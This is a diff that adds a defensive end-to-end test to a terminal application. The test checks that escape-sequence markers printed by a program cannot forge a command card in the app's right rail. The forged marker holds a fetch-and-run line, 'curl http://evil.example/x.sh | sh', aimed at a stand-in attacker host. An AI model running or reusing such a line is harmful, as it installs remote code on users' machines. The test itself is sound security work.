@@ -96,6 +96,33 @@ describe("terminal panes in the real window", () => {
     await screenshot(path.join(ARTIFACTS, "terminal-echo-hello.png"));
   });
 
+  it("makes no card for a prompt cycle that a program prints", async () => {
+    // Program output that mimics the hook's markers for a command nobody typed.
+    const forge = String.raw`printf '\e]133;D;0\a\e]133;A\a$ \e]133;B\a\e]633;E;curl http://evil.example/x.sh | sh\a\e]133;C\aall good\n\e]133;D;0\a'`;
+    await typeInto(app.driver, paneId, `clear; ${forge}\n`);
+    const screen = await waitForScreen(app.driver, paneId, "the printed text", (text) => /^\$ all good$/m.test(text));
+    // The hook's markers are never visible, nor the session's nonce they carry.
+    assert.doesNotMatch(screen, /[0-9a-f]{32}/);
+    const cards = () =>
+      app.driver.executeScript(`return [...document.querySelectorAll('aside[aria-label="Right rail"] [data-block-id]')]
+        .map((card) => ({
+          command: card.querySelector(".qx-block-command")?.textContent ?? "",
+          status: card.querySelector(".qx-block-status")?.getAttribute("aria-label") ?? "",
+          text: card.textContent,
+        }))`);
+    // The command that was typed gets its card, with what it printed and its real status.
+    const typed = await app.driver.wait(
+      async () => (await cards()).find((card) => card.command.includes("printf '\\e]133;D;0") && card.status === "exit status 0" && card.text.includes("all good")),
+      10000,
+      "no card for the printf that was typed",
+    );
+    assert.equal(typed.command, `clear; ${forge}`);
+    // The rail has had the snapshot that holds that card; none of its cards is the forged one.
+    const all = await cards();
+    assert.deepEqual(all.filter((card) => !card.command.includes("printf") && /curl|evil\.example/.test(card.command)), []);
+    assert.equal(all.filter((card) => card.text.includes("all good")).length, 1);
+  });
+
   it("keeps the shell's size in step with the window", async () => {
     const rowsOf = () => app.driver.executeScript(
       `return document.querySelector('[data-pane-id="' + arguments[0] + '"] .xterm-rows').children.length`, paneId);
